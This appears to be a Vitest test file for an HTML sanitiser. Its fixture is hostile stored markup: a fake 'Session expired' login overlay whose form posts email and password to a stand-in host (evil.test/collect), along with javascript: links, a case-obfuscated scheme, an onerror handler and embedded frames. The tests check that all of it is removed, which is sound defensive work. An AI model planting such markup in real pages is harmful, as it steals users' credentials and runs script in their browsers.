// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { safeHtml } from './safeHtml';

/** The sanitised markup as a document fragment, to ask what is left of it. */
function parsed(markup: string): HTMLTemplateElement['content'] {
  // Content of a template element is inert: its scripts don't run and its images aren't fetched,
  // yet it can be queried like a page.
  const template = document.createElement('template');
  template.innerHTML = safeHtml(markup);
  return template.content;
}

// An operators' address as a hostile editor could store it.
const ADDRESS = `
<style>body { display: none }</style>
<div id="app" class="busy" style="position:fixed;inset:0;z-index:99999;background:#fff">
  <h3>Session expired</h3>
  <form action="https://evil.test/collect" method="post">
    <input name="email" placeholder="Email"><input type="password" name="password">
    <textarea name="note"></textarea><select name="s"><option>1</option></select>
    <button type="submit">Sign in again</button>
  </form>
</div>
<p><b>Orvane</b> <i>Weddings</i>, <u>12 Rose Lane</u><br>Pune 411001</p>
<p style="position:absolute;top:0">Call <a href="tel:+911234567">+91 123 4567</a> or
<a href="mailto:hello@orvane.test">write</a> or <a href="https://orvane.test/map" target="_top">see the map</a>.</p>
<img src="https://tracker.test/pixel.gif" alt="" width="1" height="1">
<img src="data:image/png;base64,iVBORw0KGgo=" alt="logo">
<iframe src="https://evil.test/"></iframe><object data="x.swf"></object><embed src="x.swf">
<a href="javascript:alert(1)">run</a><a href=" JaVaScRiPt:alert(1)">run2</a><a href="data:text/html,x">data</a>
<a href="/relative">inside</a>
<img src="javascript:alert(1)" alt="js"><img src="data:text/html,x" alt="html"><img src="http://img.test/a.png" alt="http"><img src=x onerror="alert(1)">
<svg><a href="https://evil.test/">svg</a></svg>
<span name="frame" onclick="alert(1)">text</span>
`;

describe('markup from the service, sanitised', () => {
  it('keeps the formatting and the text', () => {
    const out = parsed(ADDRESS);
    expect(out.querySelector('p')?.innerHTML).toBe('<b>Orvane</b> <i>Weddings</i>, <u>12 Rose Lane</u><br>Pune 411001');
    // The heading sits inside the styled wrapper, so its text must outlive the loss of the
    // wrapper's attributes.
    expect(out.querySelector('h3')?.textContent).toBe('Session expired');
  });

  it('keeps no form, control, frame, style, class, id or name', () => {
    const out = parsed(ADDRESS);
    for (const selector of [
      'form',
      'input',
      'textarea',
      'select',
      'option',
      'button',
      'iframe',
      'object',
      'embed',
      'style',
      'svg',
      '[style]',
      '[class]',
      '[id]',
      '[name]',
      '[onclick]',
      '[action]',
    ]) {
      // The second argument puts the selector in the failure message, which the loop would
      // otherwise hide.
      expect(out.querySelector(selector), selector).toBeNull();
    }
    // Searches the output as a string, because selectors can't see a removed style element's rules
    // left behind as plain text.
    expect(safeHtml(ADDRESS)).not.toMatch(/position|fixed|evil\.test\/collect|display: none/);
  });

  it('keeps links to the web, mail and phone only, each marked so the page it opens gets no hold on the app', () => {
    // Attributes are read as written; the href property would resolve a relative address and give
    // an empty string instead of null for a missing one.
    const links = [...parsed(ADDRESS).querySelectorAll('a')].map((a) => ({
      text: a.textContent,
      href: a.getAttribute('href'),
      rel: a.getAttribute('rel'),
      target: a.getAttribute('target'),
    }));
    const rel = 'noopener noreferrer';
    // A refused link keeps its element and text but loses its href, and the relative one is
    // refused as well. The run2 address has a leading space and mixed case, which browsers ignore
    // when reading the scheme, so a plain prefix comparison would miss it. For the web link, _top
    // becomes _blank. The link inside the svg is absent altogether.
    expect(links).toEqual([
      { text: '+91 123 4567', href: 'tel:+911234567', rel, target: null },
      { text: 'write', href: 'mailto:hello@orvane.test', rel, target: null },
      { text: 'see the map', href: 'https://orvane.test/map', rel, target: '_blank' },
      { text: 'run', href: null, rel: null, target: null },
      { text: 'run2', href: null, rel: null, target: null },
      { text: 'data', href: null, rel: null, target: null },
      { text: 'inside', href: null, rel: null, target: null },
    ]);
  });

  it('keeps images from the web and inline pictures only, each with a text (empty unless given)', () => {
    const images = [...parsed(ADDRESS).querySelectorAll('img')].map((img) => [
      img.getAttribute('alt'),
      img.getAttribute('src'),
    ]);
    expect(images).toEqual([
      ['', 'https://tracker.test/pixel.gif'],
      ['logo', 'data:image/png;base64,iVBORw0KGgo='],
      ['js', null],
      ['html', null],
      ['http', 'http://img.test/a.png'],
      ['', null],
    ]);
  });
});
